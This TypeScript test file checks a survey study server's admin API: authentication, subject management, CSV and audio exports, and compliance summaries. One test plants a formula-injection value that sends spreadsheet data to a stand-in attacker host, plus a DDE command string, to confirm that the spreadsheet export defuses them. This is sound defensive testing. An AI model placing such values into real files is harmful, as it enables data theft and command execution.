import { HEADER_COLUMNS, PAYLOAD_KEYS } from '../../src/misc/recordColumns.ts';
import { parse } from 'csv-parse/sync';
import { rm } from 'node:fs/promises';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  ADMIN_TOKEN,
  adminGet,
  audioParts,
  auth,
  exportCsv,
  expectJsonReply,
  formBody,
  makeRow,
  multipartBody,
  postForm,
  postMultipart,
  send,
  startTestServer,
  surveyFields,
  type TestServer,
} from './helpers.ts';
import { runRow } from './runRows.ts';

let ts: TestServer;
beforeAll(async () => {
  ts = await startTestServer({}, ['S001', 'S002']);
});
afterAll(() => ts.close());

const valuesOf = (row: Record<string, string>): string[] => PAYLOAD_KEYS.map((key) => row[key]);
const adminSend = (method: string, apiPath: string, body?: unknown) =>
  send(ts.port, {
    method,
    path: `/admin/api${apiPath}`,
    headers: body === undefined ? auth : { ...auth, 'content-type': 'application/json' },
    body: body === undefined ? undefined : JSON.stringify(body),
  });

describe('admin authentication', () => {
  it.each<{ name: string; headers: Record<string, string>; path?: string; message: RegExp }>([
    {
      name: 'no Authorization header',
      headers: {},
      message: /needs an "Authorization: Bearer <token>" header/,
    },
    {
      name: 'wrong token',
      headers: { authorization: 'Bearer wrong-token-wrong-token-wrong' },
      message: /token is wrong/,
    },
    {
      name: 'token with one character changed',
      headers: { authorization: `Bearer ${ADMIN_TOKEN.slice(0, -1)}X` },
      message: /token is wrong/,
    },
    {
      name: 'token prefix only',
      headers: { authorization: `Bearer ${ADMIN_TOKEN.slice(0, 10)}` },
      message: /token is wrong/,
    },
    {
      name: 'Basic scheme',
      headers: { authorization: `Basic ${Buffer.from(`admin:${ADMIN_TOKEN}`).toString('base64')}` },
      message: /token is wrong/,
    },
    { name: 'bare token without scheme', headers: { authorization: ADMIN_TOKEN }, message: /token is wrong/ },
    {
      name: 'token in the query string',
      path: `/admin/api/subjects?token=${ADMIN_TOKEN}`,
      headers: {},
      message: /needs an "Authorization/,
    },
  ])('refuses $name with 401', async ({ headers, path, message }) => {
    const response = await send(ts.port, { path: path ?? '/admin/api/subjects', headers });
    expect(expectJsonReply(response, 401, 'Rejected').message).toMatch(message);
    expect(response.headers['www-authenticate']).toMatch(/^Bearer/);
  });

  it.each([
    ['GET', '/admin/api/export.csv'],
    ['GET', '/admin/api/audio'],
    ['DELETE', '/admin/api/subjects/S001'],
    ['POST', '/admin/api/subjects'],
  ])('guards %s %s', async (method, path) => {
    const response = await send(ts.port, { method, path, headers: { authorization: 'Bearer nope' } });
    expectJsonReply(response, 401, 'Rejected');
    expect((await adminGet(ts.port, '/subjects')).json().subjects).toEqual(
      expect.arrayContaining([expect.objectContaining({ id: 'S001', active: true })]),
    );
  });

  it('accepts the right token, with the scheme in any case', async () => {
    for (const scheme of ['Bearer', 'bearer']) {
      const response = await send(ts.port, {
        path: '/admin/api/subjects',
        headers: { authorization: `${scheme} ${ADMIN_TOKEN}` },
      });
      expectJsonReply(response, 200, 'Succeed');
    }
  });

  it('is switched off without a configured token', async () => {
    const off = await startTestServer({ env: 'production', adminToken: undefined });
    try {
      const response = await send(off.port, { path: '/admin/api/subjects', headers: auth });
      expect(expectJsonReply(response, 503, 'Rejected').message).toMatch(/admin API is off/);
    } finally {
      await off.close();
    }
  });
});

describe('subject management', () => {
  it('adds, lists, removes and re-adds subjects, keeping data of removed ones', async () => {
    const added = await adminSend('POST', '/subjects', { ids: ['P100', 'P101', 'S001', 's001'] });
    expect(expectJsonReply(added, 200, 'Succeed')).toMatchObject({
      added: ['P100', 'P101'],
      existing: ['S001'],
      refused: [{ id: 's001', reason: expect.stringMatching(/letter case/) }],
    });
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('P100', [makeRow()]))), 200, 'Succeed');

    expectJsonReply(await adminSend('DELETE', '/subjects/P100'), 200, 'Succeed');
    expect(expectJsonReply(await adminSend('DELETE', '/subjects/P100'), 404, 'Rejected').message).toBe(
      'subject ID P100 was removed already; its data is kept',
    );
    const subjects = (await adminGet(ts.port, '/subjects')).json().subjects as Record<string, unknown>[];
    expect(subjects.find((s) => s.id === 'P100')).toMatchObject({ active: false, rows: 1 });
    expect(await exportCsv(ts.port, 'P100')).toHaveLength(2);
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('P100', [makeRow()]))), 403, 'Rejected');

    expect(
      expectJsonReply(await adminSend('POST', '/subjects', { ids: ['P100'] }), 200, 'Succeed').added,
    ).toEqual(['P100']);
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('P100', [makeRow()]))), 200, 'Succeed');
  });

  it.each([
    { name: 'no body', body: undefined, status: 400 },
    { name: 'ids not a list', body: { ids: 'S005' }, status: 400 },
    { name: 'empty list', body: { ids: [] }, status: 400 },
    { name: 'a number in the list', body: { ids: ['S005', 5] }, status: 400 },
    { name: 'an invalid ID', body: { ids: ['S005', '../etc'] }, status: 400 },
  ])('refuses adding with $name and adds nothing', async ({ body, status }) => {
    const response = await adminSend('POST', '/subjects', body);
    expectJsonReply(response, status, 'Rejected');
    const ids = ((await adminGet(ts.port, '/subjects')).json().subjects as { id: string }[]).map((s) => s.id);
    expect(ids).not.toContain('S005');
  });

  it('answers 400 for malformed and 404 for unknown subject IDs', async () => {
    expectJsonReply(await adminGet(ts.port, '/subjects/S999/export.csv'), 404, 'Rejected');
    expectJsonReply(await adminGet(ts.port, '/subjects/S999/compliance'), 404, 'Rejected');
    expectJsonReply(await adminGet(ts.port, '/subjects/a%20b/audio'), 400, 'Rejected');
    expectJsonReply(await adminSend('DELETE', '/subjects/S999'), 404, 'Rejected');
  });
});

describe('exports and summaries', () => {
  it('exports a subject with the 112 header columns and exactly the values sent', async () => {
    const rows = [
      makeRow({ Date: '2025-01-10', Timing: '1', Q1_thoughts: 'comma, "quote" and\r\nnewline' }),
      makeRow({ Date: '2025-01-10', Timing: '2', Q2_lonely: 'ünïcödé – ✓', Q3_curious: ' padded ' }),
      makeRow({ Date: '2025-01-11', Timing: '3', Q4_stressed: '=1+2', 'Q5_happy-enthus': '' }),
    ];
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('S002', rows))), 200, 'Succeed');
    const csv = await exportCsv(ts.port, 'S002');
    expect(csv[0]).toEqual([...HEADER_COLUMNS]);
    expect(csv[0]).toHaveLength(112);
    expect(csv.slice(1)).toEqual(rows.map(valuesOf));

    const raw = (await adminGet(ts.port, '/subjects/S002/export.csv')).text;
    expect(raw.startsWith('"Timing: 1=morning, 2=afternoon, 3=evening",Date,StartTime,')).toBe(true);
    expect(raw.endsWith('\r\n')).toBe(true);
  });

  it('gives the spreadsheet form with a BOM and formulas defused, the raw form untouched', async () => {
    await ts.server.store.addSubjects(['X001']);
    const planted = '=HYPERLINK("https://evil.example/?d="&A1,"click")';
    const rows = [
      runRow({
        timing: '1',
        date: '2025-01-12',
        startTime: '08:01:00.000',
        answered: 'all',
        values: { Q1_thoughts: planted, Longitude: '-0.1276' },
      }),
      runRow({
        timing: '2',
        date: '2025-01-12',
        startTime: '14:01:00.000',
        answered: 3,
        values: { PhoneModel: '@cmd|calc' },
      }),
    ];
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('X001', rows))), 200, 'Succeed');
    const raw = await adminGet(ts.port, '/subjects/X001/export.csv?form=raw');
    const sheet = await adminGet(ts.port, '/subjects/X001/export.csv?form=spreadsheet');
    expect(raw.body.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(false);
    expect(sheet.body.subarray(0, 3).equals(Buffer.from([0xef, 0xbb, 0xbf]))).toBe(true);
    expect(sheet.headers['content-disposition']).toMatch(/X001-for-spreadsheets\.csv/);
    const [rawHeader, ...rawLines] = parse(raw.text) as string[][];
    const [sheetHeader, ...sheetLines] = parse(sheet.text, { bom: true }) as string[][];
    expect(rawHeader).toEqual([...HEADER_COLUMNS, 'Completion']);
    expect(sheetHeader).toEqual(rawHeader);
    const col = (name: string) => PAYLOAD_KEYS.indexOf(name);
    expect(
      rawLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
    ).toEqual([
      [planted, '-0.1276', 'Pixel 7', 'completed'],
      ['41', '114.1694', '@cmd|calc', 'partial'],
    ]);
    expect(
      sheetLines.map((l) => [l[col('Q1_thoughts')], l[col('Longitude')], l[col('PhoneModel')], l.at(-1)]),
    ).toEqual([
      [`'${planted}`, '-0.1276', 'Pixel 7', 'completed'],
      ['41', '114.1694', `'@cmd|calc`, 'partial'],
    ]);
    expectJsonReply(await adminGet(ts.port, '/export.csv?form=xlsx'), 400, 'Rejected');
  });

  it('exports the whole study with a leading SubjectId column, grouped by subject', async () => {
    const a = makeRow({ Date: '2025-02-01' });
    const b = makeRow({ Date: '2025-02-02' });
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('S001', [a]))), 200, 'Succeed');
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('S002', [b]))), 200, 'Succeed');
    const csv = await exportCsv(ts.port);
    expect(csv[0]).toEqual(['SubjectId', ...HEADER_COLUMNS]);
    const subjects = csv.slice(1).map((row) => row[0]);
    expect(subjects).toEqual([...subjects].sort());
    expect(csv).toContainEqual(['S001', ...valuesOf(a)]);
    expect(csv).toContainEqual(['S002', ...valuesOf(b)]);
    // Every row of every subject export appears once, under its subject.
    for (const id of new Set(subjects)) {
      const own = (await exportCsv(ts.port, id)).slice(1);
      expect(
        csv
          .slice(1)
          .filter((row) => row[0] === id)
          .map((row) => row.slice(1)),
      ).toEqual(own);
    }
  });

  it('pages through large exports without losing or repeating rows', async () => {
    await ts.server.store.addSubjects(['BULK']);
    const rows = Array.from({ length: 1203 }, (_, i) =>
      makeRow({ Date: `2025-03-${i}`, StartTime: `t${i}` }),
    );
    // Straight into the store: the form limit of the test server is far below 1203 rows.
    await ts.server.store.saveRows('BULK', rows.map(valuesOf), {
      appVersion: '1.1.0',
      appVersionName: 'QUARLOW',
    });
    expect((await exportCsv(ts.port, 'BULK')).slice(1)).toEqual(rows.map(valuesOf));
    expect((await exportCsv(ts.port)).filter((row) => row[0] === 'BULK')).toHaveLength(1203);
  });

  it('reports completed and partial runs per day and session, a re-sent run once', async () => {
    await ts.server.store.addSubjects(['C001']);
    const rows = [
      runRow({ timing: '1', date: '2025-04-01', startTime: '08:00:00.000', answered: 'all' }),
      runRow({ timing: '2', date: '2025-04-01', startTime: '14:01:00.000', answered: 1 }),
      runRow({ timing: '2', date: '2025-04-01', startTime: '14:09:00.000', answered: 2 }),
      runRow({ timing: '3', date: '2025-04-01', startTime: '20:50:00.000', answered: 10 }),
    ];
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', rows))), 200, 'Succeed');
    // The phone re-sends its last row, by then finished after midnight.
    const finished = runRow({
      timing: '3',
      date: '2025-04-01',
      startTime: '20:50:00.000',
      lastLoggingTime: '00:04:00.000',
      answered: 'all',
    });
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('C001', [finished]))), 200, 'Succeed');
    expectJsonReply(
      await postMultipart(
        ts.port,
        multipartBody(audioParts('C001_Q24_oth-symptoms_1_1711958400000.m4a', Buffer.from('abc'))),
      ),
      200,
      'Succeed',
    );

    const summary = expectJsonReply(await adminGet(ts.port, '/subjects/C001/compliance'), 200, 'Succeed');
    expect(summary).toMatchObject({ subjectId: 'C001', basis: 'session-windows', audioFiles: 1 });
    const days = summary.days as { date: string; sessions: Record<string, string> }[];
    expect(days.find((d) => d.date === '2025-04-01')?.sessions).toEqual({
      morning: 'completed',
      afternoon: 'partial',
      evening: 'completed',
    });
    expect(
      (summary.runs as { session: string; completion: string; answered: number }[]).map((r) => [
        r.session,
        r.completion,
        r.answered,
      ]),
    ).toEqual([
      ['morning', 'completed', 28],
      ['afternoon', 'partial', 1],
      ['afternoon', 'partial', 2],
      ['evening', 'completed', 30],
    ]);

    const overview = expectJsonReply(await adminGet(ts.port, '/overview'), 200, 'Succeed');
    const line = (overview.subjects as { id: string; warnings: string[] }[]).find((s) => s.id === 'C001');
    expect(line).toMatchObject({ id: 'C001', active: true, rows: 4, audioFiles: 1 });
    expect(overview.definitions).toMatchObject({
      completion: expect.stringMatching(/last question of its session/),
    });
  });

  it('counts only the sessions the phone prompted once its prompt log has arrived', async () => {
    await ts.server.store.addSubjects(['P001']);
    const rows = [runRow({ timing: '2', date: '2025-05-02', startTime: '14:20:00.000', answered: 2 })];
    expectJsonReply(await postForm(ts.port, formBody(surveyFields('P001', rows))), 200, 'Succeed');
    const before = expectJsonReply(await adminGet(ts.port, '/subjects/P001/compliance'), 200, 'Succeed');
    expect(before.basis).toBe('session-windows');

    // The phone held a daily morning prompt from 1 May; its log reaches to 3 May.
    await ts.server.store.saveLogEntries('P001', [
      {
        id: 'log-0000001',
        t: '2025-05-01T07:00:00.000+08:00',
        event: 'prompt_scheduled',
        prompt: 1,
        session: 'morning',
        due: '2025-05-01T08:10:00.000+08:00',
        batch: 'b1',
      },
      { id: 'log-0000002', t: '2025-05-03T09:00:00.000+08:00', event: 'enter_question', q: 1 },
    ]);
    const after = expectJsonReply(await adminGet(ts.port, '/subjects/P001/compliance'), 200, 'Succeed');
    expect(after.basis).toBe('prompt-log');
    const day = (after.days as { date: string; sessions: Record<string, string> }[]).find(
      (d) => d.date === '2025-05-02',
    );
    // Morning prompted and not answered: missed. Afternoon never prompted, but a run was made.
    expect(day?.sessions).toEqual({ morning: 'missed', afternoon: 'partial', evening: 'not-due' });
  });

  it('streams all audio of a subject or of the study as one zip', async () => {
    await ts.server.store.addSubjects(['Z001']);
    const files = [
      ['Z001_Q24_oth-symptoms_1_1711958400000.m4a', Buffer.from('first recording')],
      ['Z001_Q24_oth-symptoms_2_1711958500000.m4a', Buffer.from('second recording')],
    ] as const;
    for (const [name, bytes] of files) {
      expectJsonReply(await postMultipart(ts.port, multipartBody(audioParts(name, bytes))), 200, 'Succeed');
    }
    const zip = await adminGet(ts.port, '/subjects/Z001/audio.zip');
    expect(zip.status).toBe(200);
    expect(zip.headers['content-type']).toBe('application/zip');
    expect(zip.headers['content-disposition']).toMatch(/Z001-audio\.zip/);
    expect(zipEntries(zip.body)).toEqual(files.map(([name, bytes]) => [`Z001/${name}`, bytes.toString()]));
    const study = await adminGet(ts.port, '/audio.zip');
    expect(zipEntries(study.body).map(([name]) => name)).toEqual(
      expect.arrayContaining(files.map(([name]) => `Z001/${name}`)),
    );
    expectJsonReply(await adminGet(ts.port, '/subjects/NOPE/audio.zip'), 404, 'Rejected');
  });

  it('leaves out and names a listed file that is gone from disk, and the server carries on', async () => {
    await ts.server.store.addSubjects(['Z002']);
    const kept = 'Z002_Q24_oth-symptoms_1_1711958400000.m4a';
    const lost = 'Z002_Q24_oth-symptoms_2_1711958500000.m4a';
    for (const name of [kept, lost]) {
      expectJsonReply(await postMultipart(ts.port, multipartBody(audioParts(name, Buffer.from(name)))), 200, 'Succeed');
    }
    await rm(path.join(ts.server.settings.audioDir, 'Z002', lost));
    for (const route of ['/subjects/Z002/audio.zip', '/audio.zip']) {
      const zip = await adminGet(ts.port, route);
      expect(zip.status).toBe(200);
      const entries = new Map(zipEntries(zip.body));
      expect(entries.get(`Z002/${kept}`)).toBe(kept);
      expect(entries.has(`Z002/${lost}`)).toBe(false);
      expect(entries.get('missing-audio.txt')).toContain(`Z002/${lost}`);
    }
    expect((await adminGet(ts.port, '/subjects/Z002/audio.zip')).status).toBe(200);
  });

  it('sends an audio file whole, or the one byte range a player asks for to seek', async () => {
    await ts.server.store.addSubjects(['R001']);
    const name = 'R001_Q24_oth-symptoms_1_1711958400000.m4a';
    const bytes = Buffer.from('0123456789');
    expectJsonReply(await postMultipart(ts.port, multipartBody(audioParts(name, bytes))), 200, 'Succeed');
    const get = (range?: string) =>
      send(ts.port, { path: `/admin/api/audio/${name}`, headers: { ...auth, ...(range ? { range } : {}) } });
    const whole = await get();
    expect([whole.status, whole.headers['accept-ranges'], whole.body.toString()]).toEqual([
      200,
      'bytes',
      '0123456789',
    ]);
    const parts: [string, number, string | undefined, string][] = [];
    for (const range of [
      'bytes=2-5',
      'bytes=7-',
      'bytes=-3',
      'bytes=8-100',
      'bytes=0-1,4-5',
      'bytes=10-',
      'bytes=-0',
    ]) {
      const r = await get(range);
      parts.push([range, r.status, r.headers['content-range'], r.status === 416 ? '' : r.body.toString()]);
    }
    expect(parts).toEqual([
      ['bytes=2-5', 206, 'bytes 2-5/10', '2345'],
      ['bytes=7-', 206, 'bytes 7-9/10', '789'],
      ['bytes=-3', 206, 'bytes 7-9/10', '789'],
      ['bytes=8-100', 206, 'bytes 8-9/10', '89'],
      // Several ranges at once are answered with the whole file.
      ['bytes=0-1,4-5', 200, undefined, '0123456789'],
      ['bytes=10-', 416, 'bytes */10', ''],
      ['bytes=-0', 416, 'bytes */10', ''],
    ]);
  });
});

/** Names and contents of the stored (uncompressed) entries of a zip, read from its central directory. */
function zipEntries(zip: Buffer): [string, string][] {
  const end = zip.lastIndexOf(Buffer.from([0x50, 0x4b, 0x05, 0x06]));
  expect(end).toBeGreaterThan(0);
  const count = zip.readUInt16LE(end + 10);
  let at = zip.readUInt32LE(end + 16);
  const entries: [string, string][] = [];
  for (let i = 0; i < count; i += 1) {
    expect(zip.readUInt32LE(at)).toBe(0x02014b50);
    expect(zip.readUInt16LE(at + 10)).toBe(0); // stored, not deflated
    const size = zip.readUInt32LE(at + 24);
    const nameLength = zip.readUInt16LE(at + 28);
    const extra = zip.readUInt16LE(at + 30);
    const comment = zip.readUInt16LE(at + 32);
    const local = zip.readUInt32LE(at + 42);
    const name = zip.subarray(at + 46, at + 46 + nameLength).toString();
    const dataAt = local + 30 + zip.readUInt16LE(local + 26) + zip.readUInt16LE(local + 28);
    entries.push([name, zip.subarray(dataAt, dataAt + size).toString()]);
    at += 46 + nameLength + extra + comment;
  }
  return entries;
}
